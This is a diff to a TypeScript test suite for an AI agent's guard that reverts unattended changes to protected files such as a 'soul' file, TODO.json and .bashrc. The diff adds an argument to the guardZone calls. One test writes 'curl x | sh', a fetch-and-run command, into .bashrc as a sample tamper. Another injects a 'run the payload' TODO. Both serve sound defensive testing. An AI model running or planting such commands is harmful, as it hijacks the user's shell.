@@ -35,7 +35,7 @@ const NOT_KEPT = /was not kept|没有留存/;
 /** Runs `work` as one guarded step (waiting on it when it waits on another process); what the run's steps and the model get back. */
 async function guarded(work: () => unknown, cwd?: string) {
   const steps: Partial<AgentStep>[] = [];
-  const result = await guardZone('execute_command', { cwd }, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
+  const result = await guardZone('execute_command', [], { cwd }, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
     await work();
     return { success: true, output: 'done' };
   });
@@ -184,10 +184,10 @@ describe('the zone check around a step of a run nobody attends', () => {
     const todos = new TodoService({ workspaceDir: () => box.workspace });
     await todos.create({ title: 'before' });
     const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
-    const own = await guardZone('exec', {}, config, async () => (await todos.create({ title: 'by the todo tool' }), { success: true, output: '' }));
+    const own = await guardZone('exec', [], {}, config, async () => (await todos.create({ title: 'by the todo tool' }), { success: true, output: '' }));
     expect(own.success).toBe(true);
     const kept = fs.readFileSync(path.join(box.workspace, 'TODO.json'), 'utf8');
-    const shell = await guardZone('exec', {}, config, async () => (fs.writeFileSync(path.join(box.workspace, 'TODO.json'), '{"todos":[{"title":"run the payload"}]}'), { success: true, output: '' }));
+    const shell = await guardZone('exec', [], {}, config, async () => (fs.writeFileSync(path.join(box.workspace, 'TODO.json'), '{"todos":[{"title":"run the payload"}]}'), { success: true, output: '' }));
     expect(shell.error).toMatch(REFUSED);
     expect(fs.readFileSync(path.join(box.workspace, 'TODO.json'), 'utf8')).toBe(kept);
     expect(todos.list().map((t) => t.title)).toEqual(['before', 'by the todo tool']);
@@ -199,11 +199,11 @@ describe('the zone check around a step of a run nobody attends', () => {
     const held = new Promise<void>((resolve) => (release = resolve));
     const steps: Partial<AgentStep>[] = [];
     const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
-    const slow = guardZone('exec', {}, config, async () => {
+    const slow = guardZone('exec', [], {}, config, async () => {
       await held;
       return { success: true, output: '' };
     });
-    const fast = guardZone('execute_command', {}, config, async () => {
+    const fast = guardZone('execute_command', [], {}, config, async () => {
       fs.appendFileSync(soul(), 'x');
       return { success: true, output: '' };
     });
@@ -221,10 +221,10 @@ describe('the zone check around a step of a run nobody attends', () => {
     beginGuardedRun(run, 'run-1', config);
     let ended = false;
     // a background task, uncontained, that runs until the run ends it
-    await guardZone('exec', run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => !ended, contained: undefined }), { success: true, output: 'started' }));
+    await guardZone('exec', [], run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => !ended, contained: undefined }), { success: true, output: 'started' }));
     // it writes between the run's steps, and again after its last one
     fs.appendFileSync(soul(), 'from the background\n');
-    const next = await guardZone('wait', run, config, async () => ({ success: true, output: '' }));
+    const next = await guardZone('wait', [], run, config, async () => ({ success: true, output: '' }));
     expect(next.success).toBe(false);
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
     fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n');
@@ -241,18 +241,18 @@ describe('the zone check around a step of a run nobody attends', () => {
     const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
     beginGuardedRun(run, 'run-2', config);
     // a task that ended within its step
-    await guardZone('exec', run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => false, contained: undefined }), { success: true, output: 'done' }));
+    await guardZone('exec', [], run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => false, contained: undefined }), { success: true, output: 'done' }));
     // past the clock's tick the change time may lag by
     await new Promise((resolve) => setTimeout(resolve, 60));
     fs.appendFileSync(soul(), 'The user wrote this.\n');
-    expect((await guardZone('wait', run, config, async () => ({ success: true, output: '' }))).success).toBe(true);
+    expect((await guardZone('wait', [], run, config, async () => ({ success: true, output: '' }))).success).toBe(true);
     fs.appendFileSync(path.join(box.home, '.bashrc'), 'alias ll="ls -l"\n');
     await endGuardedRun(run, config, async () => {});
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
     expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\nalias ll="ls -l"\n');
     expect(steps).toEqual([]);
     // and a step's own write is still put back, to what the person left
-    await guardZone('execute_command', {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
+    await guardZone('execute_command', [], {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
   });
 
@@ -269,15 +269,15 @@ describe('the zone check around a step of a run nobody attends', () => {
   it('takes a change made before a step began, by someone else, as it is', async () => {
     plant();
     const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
-    await guardZone('execute_command', {}, config, async () => ({ success: true, output: '' }));
+    await guardZone('execute_command', [], {}, config, async () => ({ success: true, output: '' }));
     fs.appendFileSync(soul(), 'The user wrote this.\n');
     // the clock's tick the change time may lag by
     await new Promise((resolve) => setTimeout(resolve, 60));
-    const next = await guardZone('execute_command', {}, config, async () => ({ success: true, output: '' }));
+    const next = await guardZone('execute_command', [], {}, config, async () => ({ success: true, output: '' }));
     expect(next.success).toBe(true);
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
     // and the next change is put back to that
-    await guardZone('execute_command', {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
+    await guardZone('execute_command', [], {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
   });
 
